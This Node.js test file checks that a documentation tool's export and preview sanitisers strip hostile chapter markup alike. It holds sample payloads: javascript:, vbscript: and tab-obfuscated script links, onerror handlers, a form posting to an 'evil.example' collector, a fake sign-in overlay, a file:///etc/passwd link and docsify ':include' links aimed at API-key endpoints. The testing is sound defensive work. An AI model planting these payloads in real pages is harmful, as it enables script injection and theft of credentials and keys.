'use strict';
// One table of markup a chapter may carry, run through both sanitisers as
// each really runs: the export's pages (sanitize-html, written by the real
// export) and the preview's page (DOMPurify in the page's own script, with
// the library the server serves, the page filled in and its policy sent as
// the server does), both opened in a real headless Chromium. Every case
// must come out of both the same, and as the table says. Beside it, links
// whose title asks for ":include" in every form a title can take: neither
// page embeds or even fetches what they point at.
const test = require('node:test');
const assert = require('node:assert/strict');
const crypto = require('node:crypto');
const fs = require('node:fs');
const http = require('node:http');
const os = require('node:os');
const path = require('node:path');
const { exportDocs } = require('../lib/docs_export');
const { RUNNER_ROOT, useServedSiteBrowser, waitFor } = require('./helpers');

const PREVIEW = '/preview/1/';
const SITE = '/docs/';

// [name, the chapter's markup, what is left of it]. What is left is written
// as canonical markup: attributes sorted, text with its blanks folded, and
// an address as its scheme ("[https]", "[data]", "[none]" when it has none).
const CASES = [
  ['a style attribute that would cover the page', '<p style="position:fixed;inset:0" class="note">Session expired: sign in again</p>',
    '<p class="note">Session expired: sign in again</p>'],
  ['a password field', '<input name="password" type="password">', ''],
  ['a field without a type', '<input name="password">', ''],
  ['a hidden field and an image button', '<input type="hidden" name="t" value="1"><input type="image" src="x.png">', ''],
  ['the checkbox of a task list', '<input type="checkbox" checked disabled>', '<input checked="" disabled="" type="checkbox">'],
  ['a button', '<button type="submit" onclick="x()">Sign in</button>', 'Sign in'],
  ['a form', '<form action="https://evil.example/collect" method="post"><label>Name</label></form>', '<label>Name</label>'],
  ['a fieldset and its legend', '<fieldset><legend>Account</legend></fieldset>', 'Account'],
  ['a script', '<script>window.__qorvaRan = 1;</script>', ''],
  ['a style sheet', '<style>body { display: none }</style>', ''],
  ['a frame', '<iframe src="https://example.com/"></iframe>', ''],
  ['embedded objects', '<object data="x.swf"></object><embed src="x.swf">', ''],
  ['a text area', '<textarea name="notes">typed text</textarea>', ''],
  ['a choice', '<select name="s"><option>First</option></select>', ''],
  ['an SVG image with a link in it', '<svg><a href="https://example.com/"><text>drawn</text></a></svg>', ''],
  ['MathML', '<math><mi>x</mi></math>', ''],
  ['media', '<video src="x.mp4">no video</video><audio src="x.mp3"></audio>', ''],
  ['a template', '<template><p>later</p></template>', ''],
  ['tags of the head', '<meta http-equiv="refresh" content="0;url=https://example.com/"><link rel="stylesheet" href="x.css"><base href="https://example.com/">', ''],
  ['an event attribute', '<img src="missing.png" onerror="window.__qorvaRan = 1" alt="shot">', '<img alt="shot" src="[none]">'],
  ['a javascript: link', '<a href="javascript:window.__qorvaRan=1">run</a>', '<a>run</a>'],
  ['a javascript: link with a tab in its scheme', '<a href="jav&#9;ascript:window.__qorvaRan=1">run</a>', '<a>run</a>'],
  ['a javascript: link in capitals after blanks', '<a href="  JAVASCRIPT:window.__qorvaRan=1">run</a>', '<a>run</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">run</a>', '<a>run</a>'],
  ['a data: link', '<a href="data:text/html,hello">open</a>', '<a>open</a>'],
  ['a data: image', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="inline">', '<img alt="inline" src="[data]">'],
  ['a link to a web page, a mail address and a phone',
    '<a href="https://example.com/" target="_blank" rel="noopener">web</a><a href="mailto:ann@example.com">mail</a><a href="tel:+15550100">call</a>',
    '<a href="[https]" rel="noopener" target="_blank">web</a><a href="[mailto]">mail</a><a href="[tel]">call</a>'],
  ['a link of another scheme', '<a href="ftp://example.com/x">ftp</a><a href="file:///etc/passwd">file</a>', '<a>ftp</a><a>file</a>'],
  ['a protocol-relative link', '<a href="//example.com/x">far</a>', '<a href="[none]">far</a>'],
  ['attributes no tag may carry', '<a href="https://example.com/" ping="https://example.com/t" download>go</a><img src="x.png" srcset="https://example.com/y.png 2x" alt="s">',
    '<a href="[https]">go</a><img alt="s" src="[none]">'],
  ['ids of the page', '<div id="qorva-docs-theme">a</div><span id="main">b</span><span id="APP">c</span><span id="own">d</span>',
    '<div>a</div><span>b</span><span>c</span><span id="own">d</span>'],
  ['data and aria attributes', '<span data-origin="a.png" aria-label="note" role="note" title="t">x</span>',
    '<span aria-label="note" data-origin="a.png" role="note" title="t">x</span>'],
  ['a table with its own attributes', '<table><tbody><tr><td colspan="2" align="left" style="color:red" width="9">c</td></tr></tbody></table>',
    '<table><tbody><tr><td align="left" colspan="2">c</td></tr></tbody></table>'],
  ['details and a summary', '<details open><summary>More</summary><p>Text</p></details>', '<details><summary>More</summary><p>Text</p></details>'],
  ['a list that starts later', '<ol start="3" type="a"><li>three</li></ol>', '<ol start="3"><li>three</li></ol>'],
];

// Links whose title asks to embed what they point at, in every form a
// title can take; each points at its own key, so a fetch says which form.
const INCLUDES = [
  ['single-quoted', (n) => `[a](${key(n)} ':include')`],
  ['double-quoted', (n) => `[a](${key(n)} ":include")`],
  ['parenthesised', (n) => `[a](${key(n)} (:include))`],
  ['parenthesised with a type and blanks', (n) => `[x](../../../api/v1/models/${n}/api-key ( :include :type=code))`],
  ['with a type', (n) => `[a](${key(n)} ':include :type=code')`],
  ['as a frame', (n) => `[a](${key(n)} ':include :type=iframe')`],
  ['with odd spacing', (n) => `[a](   ${key(n)}     ':include'   )`],
  ['in angle brackets', (n) => `[a](<${key(n)}> ':include')`],
  ['a reference definition', (n) => `[a][key${n}]\n\n[key${n}]: ${key(n)} ':include'`],
  ['a reference definition in parentheses', (n) => `[a][key${n}]\n\n[key${n}]: ${key(n)} (:include)`],
  ['HTML-escaped', (n) => `[a](${key(n)} "&#58;include") [b](${key(n)} '&colon;include')`],
  ['an image', (n) => `![a](${key(n)} ':include')`],
];

function key(n) {
  return `/api/v1/models/${n}/api-key`;
}

const ELEMENT_OF_CASE = (n) => `<div data-case="${n}">`;

function caseChapter(index, markup) {
  return `# Case ${index}\n\n${ELEMENT_OF_CASE(index)}\n${markup}\n</div>\n\nEnd of case ${index}.\n`;
}

const INCLUDE_CHAPTER = CASES.length + 1;

// The page's markup as the table writes it; run in the page.
function canonicalScript(selector) {
  return `(() => {
    const root = document.querySelector(${JSON.stringify(selector)});
    if (!root) return null;
    const urls = new Set(['href', 'src', 'cite', 'action', 'formaction', 'xlink:href']);
    const voids = new Set(['br', 'hr', 'img', 'input', 'col']);
    const address = (value) => {
      const m = /^([a-z][a-z0-9+.-]*):/i.exec(value.replace(/[\\u0000-\\u0020]/g, ''));
      return '[' + (m ? m[1].toLowerCase() : 'none') + ']';
    };
    const quote = (value) => value.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
    // What the page's own script adds to an image it lets the reader zoom.
    const zoom = new Set(['data-qorva-zoom', 'data-qorva-image-state', 'aria-label', 'role', 'tabindex']);
    const own = (node, name) => node.tagName === 'IMG' && node.hasAttribute('data-qorva-zoom') &&
      (zoom.has(name) || (name === 'class' && node.className === 'qorva-zoomable'));
    const write = (node) => {
      if (node.nodeType === 3) return node.textContent.replace(/\\s+/g, ' ').trim();
      if (node.nodeType !== 1) return '';
      const tag = node.tagName.toLowerCase();
      const attributes = [...node.attributes].map((a) => a.name).filter((name) => !own(node, name)).sort()
        .map((name) => name + '="' + quote(urls.has(name) ? address(node.getAttribute(name)) : node.getAttribute(name)) + '"');
      const open = '<' + [tag, ...attributes].join(' ') + '>';
      if (voids.has(tag)) return open;
      return open + [...node.childNodes].map(write).join('') + '</' + tag + '>';
    };
    return [...root.childNodes].map(write).join('');
  })()`;
}

let root;
const requested = [];

// The preview's page as the server fills it in for a product.
function previewPage(nonce) {
  const config = {
    auto2top: true, basePath: '/', ext: '.md', externalLinkRel: 'noopener', externalLinkTarget: '_blank',
    homepage: 'README.md', loadNavbar: false, loadSidebar: true, maxLevel: 4, name: 'Table <b>test</b>',
    notFoundPage: `${PREVIEW}_404.md`, relativePath: false, routerMode: 'history', siteBasePath: PREVIEW,
    subMaxLevel: 0, themeColor: '#2563eb', title: 'Table test', logo: `${PREVIEW}assets/qorva-logo.png`,
    documentLanguages: ['en'],
  };
  let page = fs.readFileSync(path.join(RUNNER_ROOT, 'lib/docs-site/page.html'), 'utf8');
  page = page.replace(/<script(?=[ >])/g, `<script nonce="${nonce}"`);
  const values = {
    '{{LANG}}': 'en', '{{PAGE_TITLE}}': 'Table test', '{{DOCS_TITLE}}': 'Table test', '{{PAGE_DESCRIPTION}}': 'Table test',
    '{{SEO_META}}': '', '{{FAVICON}}': `${PREVIEW}assets/favicon-v6.ico`, '{{ASSET_BASE}}': PREVIEW,
    '{{ASSET_VERSION}}': 'preview', '{{SITE_VERSION}}': 'preview', '{{BLOG_BASE}}': `${PREVIEW}blog/`, '{{HOME_NAV}}': '',
    '{{DEFAULT_THEME}}': 'light', '{{EXTERNAL_TAB_SCRIPT}}': '', '<!--inject-app-->': '',
    '<!--inject-config-->': `<script nonce="${nonce}">window.$docsify = ${JSON.stringify(config).replace(/</g, '\\u003c')}</script>`,
  };
  for (const [from, to] of Object.entries(values)) page = page.split(from).join(to);
  return page;
}

function previewPolicy(nonce) {
  return `default-src 'self'; script-src 'nonce-${nonce}'; style-src 'self' 'unsafe-inline'; img-src 'self' data: http: https:; ` +
    "font-src 'self' data:; connect-src 'self'; object-src 'none'; base-uri 'none'; form-action 'self'; frame-ancestors 'self'";
}

const PREVIEW_ASSETS = {
  'assets/docs-site.js': path.join(RUNNER_ROOT, 'lib/docs-site/docs-site.js'),
  'assets/docs-allow-list.js': path.join(RUNNER_ROOT, 'lib/docs-site/docs-allow-list.js'),
  'assets/purify.min.js': require.resolve('dompurify/dist/purify.min.js'),
  'assets/docsify.min.js': require.resolve('docsify/lib/docsify.min.js'),
};

function fileAnswer(res, file, type) {
  if (!file || !fs.existsSync(file) || !fs.statSync(file).isFile()) {
    res.writeHead(404, { 'content-type': 'text/plain' }).end('not found');
    return;
  }
  res.writeHead(200, { 'content-type': type }).end(fs.readFileSync(file));
}

// The preview below PREVIEW (as the server answers it: its assets, the
// docs folder's Markdown, the page for any other path), the exported site
// below SITE, and the keys an include would fetch.
function serve(docs, site) {
  return http.createServer((req, res) => {
    const pathname = decodeURIComponent(new URL(req.url, 'http://x').pathname);
    requested.push(pathname);
    if (pathname.startsWith('/api/')) {
      res.writeHead(200, { 'content-type': 'text/plain' }).end(`TOP SECRET key of ${pathname}`);
    } else if (pathname.startsWith(PREVIEW)) {
      const rest = pathname.slice(PREVIEW.length);
      if (PREVIEW_ASSETS[rest]) {
        fileAnswer(res, PREVIEW_ASSETS[rest], 'text/javascript; charset=utf-8');
      } else if (rest.endsWith('.md')) {
        const own = path.join(docs, rest);
        const file = fs.existsSync(own) || !rest.endsWith('_sidebar.md') ? own : path.join(docs, '_sidebar.md');
        fileAnswer(res, file, 'text/markdown; charset=utf-8');
      } else if (rest.startsWith('assets/')) {
        res.writeHead(404).end();
      } else {
        const nonce = crypto.randomBytes(16).toString('hex');
        res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'content-security-policy': previewPolicy(nonce) });
        res.end(previewPage(nonce));
      }
    } else if (pathname.startsWith(SITE)) {
      let file = path.join(site, pathname.slice(SITE.length));
      if (fs.existsSync(file) && fs.statSync(file).isDirectory()) file = path.join(file, 'index.html');
      fileAnswer(res, file, file.endsWith('.html') ? 'text/html; charset=utf-8' : 'application/octet-stream');
    } else {
      res.writeHead(404).end();
    }
  });
}

const session = useServedSiteBrowser(async () => {
  root = fs.mkdtempSync(path.join(os.tmpdir(), 'qorva-allow-list-'));
  const docs = path.join(root, 'docs');
  fs.mkdirSync(path.join(docs, 'chapters'), { recursive: true });
  fs.writeFileSync(path.join(docs, 'README.md'), '# Table test\n\nHome.\n');
  const sidebar = ['- [Home](/)'];
  CASES.forEach(([, markup], index) => {
    fs.writeFileSync(path.join(docs, 'chapters', `${index + 1}.md`), caseChapter(index + 1, markup));
    sidebar.push(`- [Case ${index + 1}](chapters/${index + 1}.md)`);
  });
  const includes = INCLUDES.map(([, form], index) => form(index + 1)).join('\n\n');
  fs.writeFileSync(path.join(docs, 'chapters', `${INCLUDE_CHAPTER}.md`), `# Includes\n\n${includes}\n\nEnd of includes.\n`);
  sidebar.push(`- [Includes](chapters/${INCLUDE_CHAPTER}.md)`);
  fs.writeFileSync(path.join(docs, '_sidebar.md'), sidebar.join('\n') + '\n');
  const site = path.join(root, 'site');
  await exportDocs({ sourceDir: docs, outDir: site, name: 'Table test', base: SITE, lang: 'en', documentLanguages: 'en' });
  return serve(docs, site);
});

test.after(() => {
  if (root) fs.rmSync(root, { recursive: true, force: true });
});

const observe = (script) => session.browser.handle('observe', { script });

// The chapter as the exported site shows it, and as the preview draws it.
async function exported(chapter, selector) {
  const page = await session.browser.handle('navigate', { url: `${session.origin}${SITE}chapters/${chapter}/` });
  assert.equal(page.status, 200);
  return observe(canonicalScript(selector));
}

async function previewed(chapter, selector, heading) {
  const page = await session.browser.handle('navigate', { url: `${session.origin}${PREVIEW}chapters/${chapter}` });
  assert.equal(page.status, 200);
  const drawn = await waitFor(async () =>
    (await observe(`(document.querySelector('.markdown-section h1') || {}).textContent === ${JSON.stringify(heading)}`)) === true);
  assert.ok(drawn, `the preview drew chapter ${chapter}`);
  return observe(canonicalScript(selector));
}

test('every case of the table comes out of the export and the preview alike, as the table says', async () => {
  const differences = [];
  for (const [index, [name, , expected]] of CASES.entries()) {
    const chapter = index + 1;
    const selector = `.markdown-section [data-case="${chapter}"]`;
    const site = await exported(chapter, selector);
    const preview = await previewed(chapter, selector, `Case ${chapter}`);
    if (site !== expected || preview !== expected) differences.push({ name, expected, site, preview });
  }
  assert.deepEqual(differences, []);
  assert.equal(await observe('typeof window.__qorvaRan'), 'undefined');
});

test('the preview frame keeps its own toggle and ids, and the product name stays text', async () => {
  await previewed(1, '.markdown-section', 'Case 1');
  assert.equal(await observe("document.querySelectorAll('button.sidebar-toggle').length"), 1);
  assert.equal(await observe("document.querySelector('article.markdown-section').id"), 'main');
  assert.equal(await observe("document.querySelectorAll('.sidebar .app-name b').length"), 0);
});

test('a link asking for ":include" stays a link in every title form: nothing is embedded or fetched', async () => {
  for (const [view, open] of [
    ['export', () => exported(INCLUDE_CHAPTER, '.markdown-section')],
    ['preview', () => previewed(INCLUDE_CHAPTER, '.markdown-section', 'Includes')],
  ]) {
    requested.length = 0;
    // The library fetches what it embeds before it draws the page: once the
    // page is drawn, every such fetch has been made.
    const article = await open();
    assert.ok(article.includes('End of includes.'), view);
    const fetched = requested.filter((pathname) => pathname.startsWith('/api/'));
    const forms = fetched.map((pathname) => INCLUDES[Number(pathname.split('/')[4]) - 1][0]);
    assert.deepEqual(forms, [], `${view} fetched the keys of these forms`);
    assert.ok(!article.includes('TOP SECRET'), `${view}: ${article}`);
    assert.ok(!/<(iframe|pre|code)\b/.test(article), `${view} embedded something: ${article}`);
  }
});
